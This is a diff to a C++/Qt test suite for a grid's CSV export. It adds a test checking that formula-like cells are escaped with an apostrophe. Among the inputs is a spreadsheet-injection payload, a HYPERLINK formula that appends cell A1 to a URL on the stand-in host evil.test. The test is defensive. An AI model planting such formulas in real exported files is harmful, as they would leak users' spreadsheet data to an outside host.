@@ -7,8 +7,10 @@
 #include <QDir>
 #include <QFile>
 #include <QFileDialog>
+#include <QLineEdit>
 #include <QMessageBox>
 #include <QMimeData>
+#include <QProcess>
 #include <QPushButton>
 #include <QTemporaryDir>
 #include <QTest>
@@ -143,13 +145,17 @@ std::string ReadFile(const QString& aPath) {
   return file.readAll().toStdString();
 }
 
-// Chooses a file in the export dialog as a user does; a dialog that does not
-// take it is closed, so that the test fails instead of hanging.
+// Chooses a file in the export dialog as a user does, typing its path; a
+// dialog that does not take it is closed, so that the test fails instead of
+// hanging. (Typed, not selected: a dialog that opens in a folder a test
+// before removed lists it late, and a selection made meanwhile is lost.)
 void ChooseFile(QWidget& aModal, const QString& aPath) {
   auto* dialog = qobject_cast<QFileDialog*>(&aModal);
   ASSERT_NE(dialog, nullptr);
   EXPECT_EQ(dialog->objectName(), "KivGridExportDialog");
-  dialog->selectFile(aPath);
+  auto* name = dialog->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
+  ASSERT_NE(name, nullptr);
+  name->setText(aPath);
   QMetaObject::invokeMethod(dialog, "accept");
   if (dialog->isVisible()) {
     ADD_FAILURE() << "the dialog did not take " << aPath.toStdString();
@@ -201,6 +207,68 @@ TEST_F(KivGridExportTest, CsvReadsBackToTheSameCells) {
   // Small numbers bare, larger ones and texts quoted.
   EXPECT_NE(csv.find(";5;"), std::string::npos);
   EXPECT_NE(csv.find(";\"3000000000\";"), std::string::npos);
+}
+
+struct FormulaCase {
+  const char* Value;  // JSON of the member
+  const char* Cell;   // the text a spreadsheet reads from the file
+};
+
+// The cells of a CSV file as Python's csv module reads them.
+TKivDoc PythonCsvCells(const QString& aPath) {
+  QProcess python;
+  python.start("python3", {"-c",
+                           "import csv, json, sys\n"
+                           "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                           "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n",
+                           aPath});
+  EXPECT_TRUE(python.waitForFinished(60000)) << python.errorString().toStdString();
+  EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
+  return TKivDoc::parse(python.readAllStandardOutput().toStdString(), nullptr, false);
+}
+
+// Texts anyone who may write a description or a telephone number can plant,
+// which a spreadsheet opening the file would run as formulas, are written
+// to be shown as the texts they are (an apostrophe before them); numbers,
+// and texts that are plain numbers, stay as they are. The file is written
+// through the menu and the save dialog, and read as a spreadsheet's import
+// reads it.
+TEST_F(KivGridExportTest, CsvCellsASpreadsheetWouldRunAreWrittenAsText) {
+  const FormulaCase cases[] = {
+      {R"j("=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")")j",
+       R"j('=HYPERLINK("http://evil.test/?"&A1,"Click"))j"},
+      {R"j("+1+1")j", "'+1+1"},
+      {R"j("-2+3")j", "'-2+3"},
+      {R"j("@SUM(1,2)")j", "'@SUM(1,2)"},
+      {R"j("\tcmd")j", "'\tcmd"},
+      {R"j("\r=1+1")j", "'\r=1+1"},
+      {R"j("+33 1 42 68 53 00")j", "'+33 1 42 68 53 00"},
+      {R"j("-")j", "'-"},
+      {R"j("-5")j", "-5"},
+      {R"j("+1.5e3")j", "+1.5e3"},
+      {"-2", "-2"},
+      {"-3000000000", "-3000000000"},
+      {"-0.25", "-0.25"},
+      {R"j("a=b+c")j", "a=b+c"},
+  };
+  MakeGrid({"v"});
+  FGrid->FindColumnByIndex(0)->SetText("=Total");
+  TKivDoc rows = TKivDoc::array();
+  for (const FormulaCase& c : cases) rows.push_back({{"v", TKivDoc::parse(c.Value)}});
+  FGrid->LoadData(rows);
+  const QString path = FDir.filePath("formulas.csv");
+  quarn::test::ModalAnswerer modals;
+  modals.Then([&](QWidget& aModal) { ChooseFile(aModal, path); });
+  FGrid->PopupMenuOptions |= TKivPopupMenuOption::pmoShowExport;
+  FGrid->FillPopupMenu();
+  FGrid->PopupMenuEntry(rsGridExportAll)->trigger();
+  ASSERT_TRUE(modals.AllAnswered());
+
+  const TKivDoc cells = PythonCsvCells(path);
+  ASSERT_TRUE(cells.is_array() && cells.size() == std::size(cases) + 1) << cells.dump();
+  EXPECT_EQ(cells[0], TKivDoc::array({"'=Total"})) << "the header too";
+  for (std::size_t i = 0; i < std::size(cases); ++i)
+    EXPECT_EQ(cells[i + 1], TKivDoc::array({cases[i].Cell})) << cases[i].Value;
 }
 
 TEST_F(KivGridExportTest, JsonReadsBackAndLeavesPasswordsOut) {
